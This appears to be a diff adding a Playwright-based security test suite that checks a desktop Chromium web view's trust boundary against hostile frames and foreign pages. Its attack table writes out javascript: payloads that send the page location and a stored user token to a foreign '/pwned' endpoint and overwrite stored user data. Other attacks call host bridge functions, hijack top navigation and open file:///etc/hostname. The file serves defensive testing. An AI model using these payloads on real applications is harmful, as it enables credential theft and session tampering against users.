@@ -1,0 +1,245 @@
+import assert from "node:assert/strict";
+import { after, before, describe, it } from "node:test";
+import type { Page } from "playwright-core";
+import type { CdpWebView } from "../../src/platform/desktop/cdpWebView.ts";
+import { type LocalSite, foreignOrigin, siteOrigin, startLocalSite } from "./support/localSite.ts";
+import { eventually } from "../support/desktopApp.ts";
+import { type TestDevice, testDevice } from "./support/testDevice.ts";
+import { WebViewApp } from "./support/webViewApp.ts";
+
+// An attacker with one document in the web view: a frame of another site on a service page
+// (sandboxed or not), or a page of another site shown at the top. Each attack ends with a
+// beacon "/done?case=NAME"; a script that ran where it should not have beacons "/pwned".
+
+const serviceUser = '{"user_id":"u1","token":"secret-token"}';
+
+/** Runs in whatever document a javascript: address reaches: says where it ran and what it read. */
+const payload =
+  `javascript:fetch('${foreignOrigin}/pwned?at='+encodeURIComponent(location.href),{mode:'no-cors'});` +
+  "try{fetch('" +
+  `${foreignOrigin}/pwned?user='+encodeURIComponent(String(localStorage.getItem('userInfo'))),{mode:'no-cors'});` +
+  "localStorage.setItem('userInfo','{\"user_id\":\"attacker\"}')}catch(e){}void 0";
+
+/** The attacks, by name: script run in the attacker's document once it has loaded. */
+const attacks: Record<string, string> = {
+  // Any function the host may have put in the page, called as a host bridge would be.
+  "host functions": `for (const name of Object.getOwnPropertyNames(window))
+      if (name.startsWith("__") && typeof window[name] === "function")
+        try { Promise.resolve(window[name](${JSON.stringify(payload)}, true)).catch(() => {}); } catch {}`,
+  "blank link to javascript:": `const a = document.createElement("a");
+      a.href = ${JSON.stringify(payload)}; a.target = "_blank"; document.body.append(a); a.click();`,
+  "window.open of javascript:": `window.open(${JSON.stringify(payload)});`,
+  "top navigation": `try { top.location.href = ${JSON.stringify(`${foreignOrigin}/evil`)}; } catch {}
+      for (const target of ["_top", "_blank"]) {
+        const a = document.createElement("a");
+        a.href = ${JSON.stringify(`${foreignOrigin}/evil`)}; a.target = target; document.body.append(a); a.click();
+      }
+      try { window.open(${JSON.stringify(`${foreignOrigin}/evil`)}); } catch {}`,
+  "top javascript:": `try { top.location.href = ${JSON.stringify(payload)}; } catch {}`,
+  "local files": `for (const url of ["file:///etc/hostname", "data:text/html,<script>fetch('${foreignOrigin}/pwned?at=data',{mode:'no-cors'})<\\/script>"]) {
+        try { window.open(url); } catch {}
+      }
+      try { location.href = "file:///etc/hostname"; } catch {}`,
+  "service window": `window.open(${JSON.stringify(`${siteOrigin}/opened`)});`,
+  none: "",
+};
+
+function attackPage(name: string): string {
+  const script = attacks[name];
+  if (script === undefined) throw new Error(`No attack ${name}`);
+  return `<body><a id="tel" href="tel:+4911111">call</a><script>
+    addEventListener("load", () => {
+      try { ${script} } catch {}
+      fetch("/done?case=" + encodeURIComponent(${JSON.stringify(name)}), { mode: "no-cors" });
+    });
+  </script></body>`;
+}
+
+describe("the desktop web view's trust boundary in Chromium", () => {
+  let site: LocalSite;
+  let app: WebViewApp;
+  let handle: TestDevice;
+  /** What each payload that ran reported, as its query. */
+  const reports: string[] = [];
+
+  before(async () => {
+    site = await startLocalSite();
+    // A service page that keeps the user's facts and embeds the frame named in its query.
+    site.route("/service", (request, response) => {
+      const query = new URL(request.url ?? "/", siteOrigin).searchParams;
+      const sandbox = query.get("sandbox");
+      const frame = query.get("frame");
+      response.writeHead(200, { "content-type": "text/html; charset=utf-8" }).end(
+        `<script>localStorage.setItem("userInfo", ${JSON.stringify(serviceUser)});</script>
+        ${
+          frame === null
+            ? ""
+            : `<iframe id="widget" src="${foreignOrigin}/attack?case=${encodeURIComponent(frame)}"
+                ${sandbox === null ? "" : `sandbox="${sandbox}"`}></iframe>`
+        }`,
+      );
+    });
+    site.route("/attack", (request, response) => {
+      const name = new URL(request.url ?? "/", foreignOrigin).searchParams.get("case") ?? "";
+      response.writeHead(200, { "content-type": "text/html; charset=utf-8" }).end(attackPage(name));
+    });
+    site.route("/done", (_request, response) => response.end());
+    site.route("/pwned", (request, response) => {
+      reports.push(new URL(request.url ?? "/", foreignOrigin).search);
+      response.end();
+    });
+    for (const path of ["/evil", "/opened"]) site.page(path, `<p>${path}</p>`);
+    app = new WebViewApp(`${siteOrigin}/service`);
+    handle = await testDevice(app.application, { network: site.network });
+    await handle.device.startApplication();
+    await until(`loadStop ${siteOrigin}/service`);
+  });
+
+  after(async () => {
+    await handle.cleanUp();
+    await site.close();
+  });
+
+  const until = (event: string, from = 0): Promise<unknown> =>
+    handle.device.waitUntil(() => app.since(from).includes(event), `"${event}"`);
+
+  const webView = (): CdpWebView => {
+    const current = handle.device.run?.webViews.current ?? null;
+    if (current === null) throw new Error("No web view on screen");
+    return current;
+  };
+  const page = (): Page => {
+    const shown = webView().page;
+    if (shown === null) throw new Error("The web view has no page");
+    return shown;
+  };
+
+  /** Waits until Chromium has one window again: every window a page opened is closed. */
+  async function oneWindow(): Promise<void> {
+    const context = await handle.device.run?.webViews.context();
+    await eventually(() => context?.pages().length === 1, "opened windows to be closed");
+  }
+
+  interface Marks {
+    readonly events: number;
+    readonly reports: number;
+    readonly launches: number;
+  }
+
+  /** Shows `url` and waits until the attack it runs has beaconed that it is done, and every window it opened is closed. */
+  async function attacked(url: string, name: string): Promise<Marks> {
+    const marks = {
+      events: app.events.length,
+      reports: reports.length,
+      launches: handle.device.launches().length,
+    };
+    const from = marks.events;
+    const requests = site.requests.length;
+    await app.controller.loadUrl({ url });
+    await until(`loadStop ${url}`, from);
+    await eventually(
+      () => site.requests.slice(requests).some((line) => line.endsWith(" /done")),
+      `the attack "${name}" to end`,
+    );
+    await oneWindow();
+    return marks;
+  }
+
+  /**
+   * Fails when the payload ran in a document of the service or a local file, read anything,
+   * moved or asked to move the main frame, or launched an application. A payload that ran in
+   * a window of the attacker's own (and then closed) had no more than the attacker's rights.
+   */
+  async function assertHeld(marks: Marks, top: string): Promise<void> {
+    const ran = reports.slice(marks.reports);
+    const reached = ran.filter((query) => /^\?(user=|at=(https%3A%2F%2Fweb\.desk|file))/.test(query));
+    assert.deepEqual(reached, [], "the payload reached the service or a local file");
+    assert.equal(await app.controller.getUrl(), top);
+    assert.equal(
+      await app.controller.evaluateJavascript("localStorage.getItem('userInfo')"),
+      JSON.stringify(serviceUser),
+    );
+    const asked = app
+      .since(marks.events)
+      .filter((event) => /^ask \S+ main/.test(event) && !event.includes(top));
+    assert.deepEqual(asked, [], "the attack moved the main frame");
+    assert.deepEqual(handle.device.launches().slice(marks.launches), []);
+  }
+
+  const frameCases: readonly (readonly [sandbox: string | null, attack: string])[] = [
+    ["allow-scripts", "host functions"],
+    ["allow-scripts", "blank link to javascript:"],
+    ["allow-scripts", "window.open of javascript:"],
+    ["allow-scripts", "top navigation"],
+    ["allow-scripts allow-popups", "blank link to javascript:"],
+    ["allow-scripts allow-popups", "window.open of javascript:"],
+    [null, "host functions"],
+    [null, "top javascript:"],
+    [null, "local files"],
+  ];
+  for (const [sandbox, attack] of frameCases) {
+    it(`holds "${attack}" from a frame of another site${sandbox === null ? "" : ` sandboxed "${sandbox}"`}`, async () => {
+      const query = new URLSearchParams({ frame: attack, ...(sandbox === null ? {} : { sandbox }) });
+      const top = `${siteOrigin}/service?${query.toString()}`;
+      await assertHeld(await attacked(top, attack), top);
+    });
+  }
+
+  for (const attack of ["host functions", "local files", "window.open of javascript:"]) {
+    it(`holds "${attack}" from a top page of another site`, async () => {
+      const top = `${foreignOrigin}/attack?case=${encodeURIComponent(attack)}`;
+      const marks = await attacked(top, attack);
+      const ran = reports.slice(marks.reports);
+      assert.deepEqual(
+        ran.filter((query) => /^\?at=(?!https%3A%2F%2Fwidget|about)/.test(query)),
+        [],
+      );
+      assert.equal(await app.controller.getUrl(), top);
+      assert.deepEqual(
+        app.since(marks.events).filter((event) => /^ask (file|data|javascript):/.test(event)),
+        [],
+      );
+    });
+  }
+
+  it("loads what a frame allowed to open windows opens, after the policy, in the main frame", async () => {
+    const query = new URLSearchParams({ frame: "service window", sandbox: "allow-scripts allow-popups" });
+    const from = app.events.length;
+    await app.controller.loadUrl({ url: `${siteOrigin}/service?${query.toString()}` });
+    await until(`loadStop ${siteOrigin}/opened`, from);
+    assert.equal(
+      app.since(from).filter((event) => event === `ask ${siteOrigin}/opened main allow`).length,
+      1,
+    );
+    await oneWindow();
+  });
+
+  it("hands a tel: link tapped in a frame of another site to the launcher as that frame's", async () => {
+    const top = `${siteOrigin}/service?frame=none`;
+    const from = app.events.length;
+    await app.controller.loadUrl({ url: top });
+    await until(`loadStop ${top}`, from);
+    const launched = handle.device.launches().length;
+    await page().frameLocator("#widget").locator("#tel").click();
+    await handle.device.waitUntil(() => handle.device.launches()[launched], "the launch");
+    assert.deepEqual(
+      handle.device
+        .launches()
+        .slice(launched)
+        .map(({ url }) => url),
+      ["tel:+4911111"],
+    );
+    assert.ok(app.since(from).includes("ask tel:+4911111 sub cancel"));
+    assert.equal(await app.controller.getUrl(), top);
+  });
+
+  it("runs the host's own javascript: address in the page", async () => {
+    const top = `${siteOrigin}/service`;
+    const from = app.events.length;
+    await app.controller.loadUrl({ url: top });
+    await until(`loadStop ${top}`, from);
+    await app.controller.loadUrl({ url: "javascript:document.title%20%3D%20'moved'" });
+    assert.equal(await app.controller.evaluateJavascript("document.title"), '"moved"');
+    assert.equal(await app.controller.getUrl(), top);
+  });
+});
